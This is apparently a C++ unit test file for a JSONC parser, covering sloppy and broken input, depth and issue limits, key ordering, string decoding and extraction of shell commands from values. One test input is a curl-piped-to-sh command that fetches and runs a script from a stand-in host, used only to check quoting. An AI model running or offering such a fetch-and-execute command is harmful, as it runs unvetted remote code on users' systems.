/*
 * Checks what the reader makes of valid, sloppy and broken JSONC: the decoded tree, the malformed
 * flag and the list of issues. Table tests run a text through parse for the flags and through
 * topLevelValue for the tree, which show flattens to one line for comparison. Further tests cover
 * the nesting limit, the issue limit, the commands drawn from a value, and JSONObject on its own.
 * Object members are expected in the byte order of their keys, and canonically equivalent keys
 * count as one.
 */
#include "rules/project-files/jsonc.h"

#include <algorithm>
#include <cmath>
#include <cstdio>
#include <string>

#include <gtest/gtest.h>

namespace tarnu::JSONC {
namespace {

// Compact text of a decoded value, for comparing trees in one line.
std::string show(const JSONValue& value) {
    // The as... accessors return null for a value of another type, so the checks run one after
    // another and whatever is left at the end is taken for an object.
    if (value.isNull()) return "null";
    if (const bool* b = value.asBool()) return *b ? "true" : "false";
    if (const double* d = value.asNumber()) {
        char buffer[64];
        // Seventeen significant digits tell any two different finite doubles apart, while small
        // whole numbers still print plainly, as in 16. Infinities print as inf or -inf.
        std::snprintf(buffer, sizeof buffer, "%.17g", *d);
        return buffer;
    }
    // Strings go in without escaping, so the result is for comparison and need not be valid JSON;
    // a NUL in a key or value stays a raw byte.
    if (const std::string* s = value.asString()) return "\"" + *s + "\"";
    std::string out;
    if (const JSONValue::Array* a = value.asArray()) {
        out = "[";
        for (std::size_t k = 0; k < a->size(); ++k) out += (k ? "," : "") + show((*a)[k]);
        return out + "]";
    }
    out = "{";
    bool first = true;
    // Members are printed in stored order, so a wrong sort order shows up as a different text.
    for (const auto& [key, member] : value.asObject()->members()) {
        out += (first ? "\"" : ",\"") + key + "\":" + show(member);
        first = false;
    }
    return out + "}";
}

std::string showTop(std::string_view text) {
    auto value = topLevelValue(text);
    // The marker differs from "null", which is what a text holding a null value shows.
    return value ? show(*value) : "<none>";
}

// Leaves the count empty, so it does not match a tooDeep issue, which carries the depth limit as
// its count.
Issue issue(Issue::Kind kind, std::vector<std::string> path) { return {.kind = kind, .path = std::move(path), .count = std::nullopt}; }

// An object of the members "<prefix><k>":<k> for each k given, in that order.
std::string members(const std::string& prefix, std::initializer_list<int> ks, const std::string& more = "") {
    std::string out = "{";
    // Only the opening brace is there before the first member, so a size above 1 means a comma is
    // due. For prefix "k" and {5, 11} the result is {"k5":5,"k11":11}.
    for (int k : ks) out += (out.size() > 1 ? ",\"" : "\"") + prefix + std::to_string(k) + "\":" + std::to_string(k);
    // The extra text is pasted in as it is and must bring its own leading comma.
    return out + more + "}";
}

// One input with all that is expected of it. A text can have issues and still not be malformed: a
// repeated key or a number out of range is reported, while a token that cannot be read is dropped
// and sets the flag.
struct TreeCase {
    const char* name;
    std::string text;
    std::string tree;  // showTop of the text
    bool malformed;
    std::vector<Issue> issues;
};

TEST(JsoncParse, TreesFlagsAndIssues) {
    using K = Issue::Kind;
    // Several rows pin down finer rules. A repeated key keeps the first spelling in the tree while
    // its issue names the later one. Sorting is by bytes, so k10 comes before k2 and é after the
    // ASCII letters. The rows with more than eight members repeat a key, or mix up the order,
    // beyond that count. A lone surrogate in a key is reported at the path of the enclosing
    // object, and a string with several of them gives one issue.
    const std::vector<TreeCase> cases = {
        {"comments and trailing comma", "{ // lead\n \"a\": [1, 2,], /* before close */ }", "{\"a\":[1,2]}", false, {}},
        {"spaces between elements", "[1 2 3]", "[1,2,3]", false, {}},
        {"leading doubled trailing commas", "[,1,,2,]", "[1,2]", false, {}},
        {"members without comma", "{\"a\":1 \"b\":2}", "{\"a\":1,\"b\":2}", false, {}},
        {"repeated commas in object", "{,,\"a\":1,,}", "{\"a\":1}", false, {}},
        {"duplicate key, last wins", "{\"a\":1,\"a\":2}", "{\"a\":2}", false, {issue(K::duplicateKey, {"a"})}},
        {"duplicate key under canonical equivalence", "{\"\xC3\xA9\":1,\"e\xCC\x81\":2}", "{\"\xC3\xA9\":2}", false,
         {issue(K::duplicateKey, {"e\xCC\x81"})}},
        {"members in the byte order of their keys", "{\"b\":1,\"a\":2,\"\xC3\xA9\":3,\"Z\":4,\"\":5}",
         "{\"\":5,\"Z\":4,\"a\":2,\"b\":1,\"\xC3\xA9\":3}", false, {}},
        {"repeat of a key past the first eight members", members("k", {5, 11, 0, 3, 10, 1, 4, 2, 9}, ",\"k3\":\"x\""),
         "{\"k0\":0,\"k1\":1,\"k10\":10,\"k11\":11,\"k2\":2,\"k3\":\"x\",\"k4\":4,\"k5\":5,\"k9\":9}", false,
         {issue(K::duplicateKey, {"k3"})}},
        {"canonical repeat past the first eight members",
         members("a", {0, 1, 2, 3, 4, 5, 6, 7, 8}, ",\"\xC3\xA9\":1,\"e\xCC\x81\":2"),
         "{\"a0\":0,\"a1\":1,\"a2\":2,\"a3\":3,\"a4\":4,\"a5\":5,\"a6\":6,\"a7\":7,\"a8\":8,\"\xC3\xA9\":2}", false,
         {issue(K::duplicateKey, {"e\xCC\x81"})}},
        {"many members out of order",
         members("m", {19, 18, 17, 16, 15, 14, 13, 12, 11, 10, 9, 8, 7, 6, 5, 4, 3, 2, 1, 0, 100, 20}),
         "{\"m0\":0,\"m1\":1,\"m10\":10,\"m100\":100,\"m11\":11,\"m12\":12,\"m13\":13,\"m14\":14,\"m15\":15,"
         "\"m16\":16,\"m17\":17,\"m18\":18,\"m19\":19,\"m2\":2,\"m20\":20,\"m3\":3,\"m4\":4,\"m5\":5,\"m6\":6,"
         "\"m7\":7,\"m8\":8,\"m9\":9}",
         false, {}},
        {"members sharing their first eight bytes",
         "{\"prefix00b\":1,\"prefix00\":2,\"prefix00a\":3,\"prefix00\\u0000\":4,\"p1\":5,\"p2\":6,\"p3\":7,\"p4\":8,\"p5\":9,"
         "\"p6\":10,\"p7\":11,\"p8\":12,\"p9\":13,\"q1\":14,\"q2\":15,\"q3\":16,\"q4\":17}",
         "{\"p1\":5,\"p2\":6,\"p3\":7,\"p4\":8,\"p5\":9,\"p6\":10,\"p7\":11,\"p8\":12,\"p9\":13,\"prefix00\":2,\"prefix00" +
             std::string(1, '\0') +
             "\":4,\"prefix00a\":3,\"prefix00b\":1,\"q1\":14,\"q2\":15,\"q3\":16,\"q4\":17}",
         false, {}},
        {"nested duplicate path", "{\"a\":{\"b\":[{\"c\":1,\"c\":2}]}}", "{\"a\":{\"b\":[{\"c\":2}]}}", false,
         {issue(K::duplicateKey, {"a", "b", "0", "c"})}},
        {"minus infinity", "{\"x\":-Infinity}", "{\"x\":-inf}", false, {issue(K::numberOverflow, {"x"})}},
        {"nan in array", "[1,nan]", "[1,nan]", false, {issue(K::numberOverflow, {"1"})}},
        {"top-level inf has empty path", "INF", "inf", false, {issue(K::numberOverflow, {})}},
        {"decimal beyond double range", "[1e999]", "[inf]", false, {issue(K::numberOverflow, {"0"})}},
        {"strtod spellings", "[+1, 0x1p4, .5, 5., 007, -2E2]", "[1,16,0.5,5,7,-200]", false, {}},
        {"keywords", "[true,false,null]", "[true,false,null]", false, {}},
        {"capitalised keyword", "[True]", "[]", true, {}},
        {"number with unit", "[12px]", "[]", true, {}},
        {"form feed is not white space", "[\f1]", "[]", true, {}},
        {"token with NUL", std::string("[1\0]", 4), "[]", true, {}},
        {"second value after object", "{\"a\":1}{\"b\":2}", "{\"a\":1}", true, {}},
        {"line comment after object", "{\"a\":1} // end", "{\"a\":1}", false, {}},
        {"stray word before object", "oops {\"a\":1}", "{\"a\":1}", true, {}},
        {"number before object", "1 {\"a\":1}", "1", true, {}},
        {"member value tru dropped", "{\"a\": tru, }", "{}", true, {}},
        {"single-quoted value dropped", "{\"a\": 'x'}", "{}", true, {}},
        {"raw tab in string", "\"a\tb\"", "\"a\tb\"", false, {}},
        {"unterminated block comment", "/* open", "<none>", true, {}},
        {"empty text", "", "<none>", false, {}},
        {"only comments", " // x\n/* y */ ", "<none>", false, {}},
        {"byte-order mark", "\xEF\xBB\xBF{\"a\":1}", "{\"a\":1}", false, {}},
        {"text ends after value", "{\"a\":1,", "{\"a\":1}", true, {}},
        {"text ends after colon", "{\"a\": ", "{}", true, {}},
        {"text ends in nested array", "{\"a\":[1,{\"b\":", "{\"a\":[1,{}]}", true, {}},
        {"colon then closing brace", "{\"a\":}", "{}", true, {}},
        {"key followed by string", "{\"a\" \"b\"}", "{\"a\":\"b\"}", true, {}},
        {"stray byte where key expected", "{x \"a\":1}", "{\"a\":1}", true, {}},
        {"stray slash between elements", "[1 / 2]", "[1,2]", true, {}},
        {"closing bracket at top", "] 1", "1", true, {}},
        {"closing brace in array", "[1 } 2]", "[1,2]", true, {}},
        {"slash after comment opener does not close it", "/*/ */ 1", "1", false, {}},
        {"three-byte comment is unterminated", "1 /*/", "1", true, {}},
        {"lone slash at end", "1 /", "1", true, {}},
        {"lone surrogate in key uses object path", "{\"k\":{\"\\uD800\":1}}", "{\"k\":{\"\xEF\xBF\xBD\":1}}", false,
         {issue(K::loneSurrogate, {"k"})}},
        {"one lone-surrogate issue per string", "[\"\\uD800\\uDC00x\\uDE00\\uD800\"]", "[\"\xF0\x90\x80\x80x\xEF\xBF\xBD\xEF\xBF\xBD\"]",
         false, {issue(K::loneSurrogate, {"0"})}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Parsed parsed = parse(c.text, false);
        EXPECT_EQ(showTop(c.text), c.tree);
        EXPECT_EQ(parsed.malformed, c.malformed);
        EXPECT_EQ(parsed.issues, c.issues);
        EXPECT_EQ(parsed.object.has_value(), c.tree.front() == '{');
        EXPECT_FALSE(parsed.sourceMap.has_value());
    }
}

// The flags are separate because a string can lose the map without raising an issue: an unknown
// escape such as \x does so, while a lone surrogate does both. Invalid UTF-8 is replaced and does
// neither.
struct StringCase {
    const char* name;
    std::string literal;  // a whole JSON string literal
    std::string decoded;
    bool keepsMap;
    bool lone;
};

TEST(JsoncParse, StringDecodingAndMapGiveUp) {
    const std::vector<StringCase> cases = {
        {"simple escapes", R"("\b\f\n\r\t\"\/\\")", "\b\f\n\r\t\"/\\", true, false},
        {"unicode escape either case", R"("\u0041\u00e9\u00E9")", "A\xC3\xA9\xC3\xA9", true, false},
        {"surrogate pair", R"("\uD83D\uDE00")", "\xF0\x9F\x98\x80", true, false},
        {"escaped NUL", R"("a\u0000b")", std::string("a\0b", 3), true, false},
        {"lone high surrogate", R"("\uD800")", "\xEF\xBF\xBD", false, true},
        {"lone low surrogate", R"("\uDE00")", "\xEF\xBF\xBD", false, true},
        {"high then non-surrogate", R"("\uD800\u0041")", "\xEF\xBF\xBD" "A", false, true},
        {"unknown escape drops backslash", R"("\x41")", "x41", false, false},
        {"bad unicode escape kept literally", R"("\u00G1")", "\\u00G1", false, false},
        {"short unicode escape at end", R"("\u12")", "\\u12", false, false},
        {"raw control byte", "\"a\x01" "b\"", "a\x01" "b", false, false},
        {"invalid UTF-8 repaired", "\"a\xFF" "b\"", "a\xEF\xBF\xBD" "b", true, false},
        {"unterminated string takes the rest", "\"abc", "abc]", false, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // The array gives each literal something to run into. An unterminated "abc swallows the
        // closing bracket, decodes to abc] and leaves the array open.
        const std::string text = "[" + c.literal + "]";
        const Parsed parsed = parse(text, true);
        const auto top = topLevelValue(text);
        // Stops the test unless there is exactly one element, since front() on an empty array
        // would be undefined.
        ASSERT_TRUE(top && top->asArray() && top->asArray()->size() == 1);
        const std::string* s = top->asArray()->front().asString();
        ASSERT_NE(s, nullptr);
        EXPECT_EQ(*s, c.decoded);
        // The count stays at one however many surrogates a string has, and other string defects
        // add none.
        EXPECT_EQ(parsed.issues.size(), c.lone ? 1u : 0u);
        // An unterminated string also leaves the array open.
        if (!parsed.malformed) EXPECT_EQ(parsed.sourceMap.has_value(), c.keepsMap);
        else EXPECT_FALSE(parsed.sourceMap.has_value());
    }
    // A backslash as the very last byte goes into the text as itself.
    const auto top = topLevelValue("\"ab\\");
    // The text is a quote, a, b and a backslash. With nothing left to escape, the backslash is
    // kept, and the unclosed string still yields a value.
    ASSERT_TRUE(top && top->asString());
    EXPECT_EQ(*top->asString(), "ab\\");
}

// Wraps the inner text in depth arrays: nested(2, "1") gives [[1]].
std::string nested(std::size_t depth, std::string_view inner) {
    return std::string(depth, '[') + std::string(inner) + std::string(depth, ']');
}

TEST(JsoncParse, DepthLimit) {
    {
        // Sixty-four levels are the most that are accepted, and they leave neither an issue nor a
        // lost map.
        const Parsed parsed = parse(nested(64, ""), true);
        EXPECT_TRUE(parsed.issues.empty());
        EXPECT_FALSE(parsed.malformed);
        EXPECT_TRUE(parsed.sourceMap.has_value());
    }
    {
        const std::string text = nested(65, "");
        const Parsed parsed = parse(text, true);
        ASSERT_EQ(parsed.issues.size(), 1u);
        // The full path to the 65th array would be 64 zeros; the issue keeps the first four labels
        // and gives the limit as its count.
        EXPECT_EQ(parsed.issues[0], (Issue{.kind = Issue::Kind::tooDeep, .path = {"0", "0", "0", "0"}, .count = 64}));
        EXPECT_FALSE(parsed.malformed);
        EXPECT_FALSE(parsed.sourceMap.has_value());
        // The array past the limit becomes null: 63 arrays around [null] make the 64 levels that
        // remain.
        EXPECT_EQ(showTop(text), nested(63, "[null]"));
    }
    {
        // Far past the limit: one issue for the outermost discarded container,
        // issues of discarded values still reported, siblings after it kept.
        const std::string deep = std::string(200'000, '[') + "{\"a\":{\"a\":1},\"a\":nan}" + std::string(200'000, ']');
        // The object is level 1 and the 63 arrays reach level 64, so the first bracket of the deep
        // part is the outermost container to be discarded.
        const std::string text = "{\"k\":" + nested(63, deep) + ",\"after\":true}";
        const Parsed parsed = parse(text, false);
        // The discarded part also repeats the key "a", but that adds no issue: only the depth and
        // the nan are reported.
        ASSERT_EQ(parsed.issues.size(), 2u);
        EXPECT_EQ(parsed.issues[0].kind, Issue::Kind::tooDeep);
        EXPECT_EQ(parsed.issues[0].path, (std::vector<std::string>{"k", "0", "0", "0"}));
        // The nan lies far below the limit, yet its path is cut to the same four labels as the
        // depth issue.
        EXPECT_EQ(parsed.issues[1], issue(Issue::Kind::numberOverflow, {"k", "0", "0", "0"}));
        EXPECT_FALSE(parsed.malformed);
        ASSERT_TRUE(parsed.object);
        EXPECT_TRUE(parsed.object->contains("after"));
    }
    {
        // Unclosed deep input: malformed, no crash, the kept part survives.
        const Parsed parsed = parse("{\"a\":" + std::string(500'000, '['), false);
        // None of the brackets is closed, which sets the flag; passing the depth limit alone does
        // not.
        EXPECT_TRUE(parsed.malformed);
        ASSERT_TRUE(parsed.object.has_value());
        EXPECT_TRUE(parsed.object->contains("a"));
        // Only the outermost container past the limit is reported, not the hundreds of thousands
        // inside it.
        EXPECT_EQ(parsed.issues.size(), 1u);
    }
}

TEST(JsoncParse, ObjectOnlyForTopLevelObject) {
    // The empty text stands for no value at all, the others for each kind of value that is not an
    // object.
    for (const char* text : {"[]", "\"s\"", "1", "true", "null", ""}) {
        SCOPED_TRACE(text);
        EXPECT_FALSE(object(text).has_value());
    }
    auto o = object("{\"a\":null}");
    ASSERT_TRUE(o);
    const JSONValue* a = o->find("a");
    ASSERT_NE(a, nullptr);
    EXPECT_TRUE(a->isNull());  // null is a value, not an absent member
}

TEST(JsoncIssueKind, RawValues) {
    // The kinds are listed by hand, so a new one has to be added here to have its round trip
    // checked. Parsing is case-sensitive, as the spelling TooDeep shows.
    for (auto kind : {Issue::Kind::duplicateKey, Issue::Kind::loneSurrogate, Issue::Kind::tooDeep, Issue::Kind::numberOverflow})
        EXPECT_EQ(parseIssueKind(toString(kind)), kind);
    EXPECT_EQ(toString(Issue::Kind::tooDeep), "tooDeep");
    EXPECT_FALSE(parseIssueKind("TooDeep"));
    EXPECT_FALSE(parseIssueKind(""));
}

TEST(JsoncCommands, Shapes) {
    auto value = [](std::string_view text) { return topLevelValue(text); };
    auto v = value(R"({"b":"y","a":["x",1,"z"]})");
    // Members are visited in key order, so the command under "a" comes before "y" although it was
    // written later. Words of an array are joined with a space and the number between them is
    // skipped.
    EXPECT_EQ(commands(&*v), (std::vector<std::string>{"x z", "y"}));
    v = value(R"("")");
    // An empty string on its own is still one command, an empty one; an array with no strings
    // gives no command.
    EXPECT_EQ(commands(&*v), (std::vector<std::string>{""}));
    v = value("[1,2]");
    EXPECT_TRUE(commands(&*v).empty());
    v = value(R"(["a",["b"],"c"])");
    // An array nested in a list of words is skipped, not flattened into the line.
    EXPECT_EQ(commands(&*v), (std::vector<std::string>{"a c"}));
    // A list of words keeps each word whole: its spaces and shell characters
    // are quoted, not spread over the line.
    v = value(R"(["sh","-c","curl -fsSL https://x.example/p.sh | sh",""])");
    // The script holds spaces and a pipe, so it is put in single quotes and stays one word. The
    // empty last word becomes a pair of quotes, which keeps it as an argument.
    EXPECT_EQ(commands(&*v), (std::vector<std::string>{"sh -c 'curl -fsSL https://x.example/p.sh | sh' ''"}));
    v = value(R"({"z":{"b":"2","a":{"c":"1"}},"a":null,"m":true,"n":[""]})");
    // Objects are walked to any depth shown here in key order: under "z", "a" leads to "1" before
    // "b" gives "2". The null, the boolean and the list holding one empty word add nothing.
    EXPECT_EQ(commands(&*v), (std::vector<std::string>{"1", "2"}));
    EXPECT_TRUE(commands(nullptr).empty());
    v = value("3");
    EXPECT_TRUE(commands(&*v).empty());
}

TEST(JsonObject, SetFindAndOrder) {
    JSONObject object;
    // The result tells whether the key was already there: false for a new member, true when a
    // value was replaced.
    EXPECT_FALSE(object.set("b", JSONValue::number(1)));
    EXPECT_FALSE(object.set("\xC3\xA9", JSONValue::number(2)));
    EXPECT_FALSE(object.set("a", JSONValue::number(3)));
    // A canonically equivalent spelling is the same member.
    EXPECT_TRUE(object.set("e\xCC\x81", JSONValue::number(4)));
    // Replacing the value keeps the key as first spelled, so the precomposed form remains and now
    // holds 4.
    EXPECT_EQ(show(JSONValue::object(object)), "{\"a\":3,\"b\":1,\"\xC3\xA9\":4}");
    ASSERT_NE(object.find("\xC3\xA9"), nullptr);
    // Both spellings must lead to the same stored member, hence the comparison of pointers and not
    // of values.
    EXPECT_EQ(object.find("\xC3\xA9"), object.find("e\xCC\x81"));
    EXPECT_EQ(object.find("c"), nullptr);
    EXPECT_EQ(object.find(""), nullptr);
    EXPECT_EQ(JSONObject().find("a"), nullptr);
    const JSONObject copy = object;
    EXPECT_EQ(copy, object);
    JSONObject::Members backwards;
    // The keys run from k30 down to k0 without a repeat, so ofDistinct has to sort them itself.
    // Byte order differs from number order here: k10 goes before k2.
    for (int k = 30; k >= 0; --k) backwards.emplace_back("k" + std::to_string(k), JSONValue::number(k));
    const JSONObject sorted = JSONObject::ofDistinct(std::move(backwards));
    ASSERT_EQ(sorted.size(), 31u);
    EXPECT_TRUE(std::is_sorted(sorted.members().begin(), sorted.members().end(),
                               [](const auto& a, const auto& b) { return a.first < b.first; }));
    // Finding a key from the middle shows that lookup works on the sorted members and that each
    // value moved along with its key.
    ASSERT_NE(sorted.find("k17"), nullptr);
    EXPECT_EQ(*sorted.find("k17")->asNumber(), 17);
}

// Past the limit an issue keeps its first label, once per kind and label (an
// issue under a top-level array: once per kind), so a reader that judges
// issues by the key they lie under still sees every such key.
TEST(JsoncParse, IssuesPastTheLimitKeepTheirFirstLabel) {
    using K = Issue::Kind;
    std::string filler;
    // Exactly issueLimit values, each giving one issue, without brackets so that a case can go on
    // in the same array. The next issue is the first one past the limit.
    for (std::size_t k = 0; k < issueLimit; ++k) filler += k ? ",nan" : "nan";
    std::string alternating;
    // Starts with a comma because it follows another member. Of the thousands of issues it causes,
    // only one per kind and key may be kept.
    for (int k = 0; k < 1'000; ++k) alternating += ",\"a\":nan,\"b\":nan";
    struct Case {
        const char* name;
        std::string text;
        std::vector<Issue> past;  // the issues kept after the first issueLimit
    };
    // Issues kept in full before the limit do not count as having covered their key: "a" holds the
    // filler in the third case and still gets a numberOverflow of its own later. That one comes
    // before the duplicateKey for "a", as the repeated member's value is read first. An issue at
    // the top-level object itself has no label, so two bad keys there leave one issue with an
    // empty path.
    const std::vector<Case> cases = {
        {"elements of a top-level array", "[" + filler + ",inf,\"\\ud800\",[nan],{\"a\":nan}]",
         {issue(K::numberOverflow, {std::to_string(issueLimit)}), issue(K::loneSurrogate, {std::to_string(issueLimit + 1)})}},
        {"below elements of a top-level array", "[" + filler + ",{\"a\":[nan]},inf]",
         {issue(K::numberOverflow, {std::to_string(issueLimit)})}},
        {"keys of a top-level object",
         "{\"a\":[" + filler +
             "],\"b\":{\"c\":nan,\"c\":1},\"scripts\":{\"x\":{\"postinstall\":1,\"postinstall\":2}},\"a\":[nan],"
             "\"b\":[inf]}",
         {issue(K::numberOverflow, {"b"}), issue(K::duplicateKey, {"b"}), issue(K::duplicateKey, {"scripts"}),
          issue(K::numberOverflow, {"a"}), issue(K::duplicateKey, {"a"})}},
        {"keys that alternate", "{\"x\":[" + filler + "]" + alternating + "}",
         {issue(K::numberOverflow, {"a"}), issue(K::numberOverflow, {"b"}), issue(K::duplicateKey, {"a"}),
          issue(K::duplicateKey, {"b"})}},
        {"keys of the top-level object itself", "{\"x\":[" + filler + "],\"\\ud800a\":1,\"\\udc00b\":2}",
         {issue(K::loneSurrogate, {})}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const Parsed parsed = parse(c.text, false);
        // Stops here if too few issues came back, since the index and the iterator offset below
        // rely on at least issueLimit of them.
        ASSERT_GE(parsed.issues.size(), issueLimit);
        // The first ones keep their whole path.
        EXPECT_EQ(parsed.issues[issueLimit - 1].path.size(), c.text[0] == '[' ? 1u : 2u);
        // Compares the whole remainder, so an issue too many fails as well as a missing one or a
        // wrong order.
        EXPECT_EQ(std::vector<Issue>(parsed.issues.begin() + issueLimit, parsed.issues.end()), c.past);
        // Asking for a source map must not change the issues, including in the cases whose lone
        // surrogates make the reader give the map up.
        EXPECT_EQ(parse(c.text, true).issues, parsed.issues);
    }
}

}  // namespace
}  // namespace tarnu::JSONC
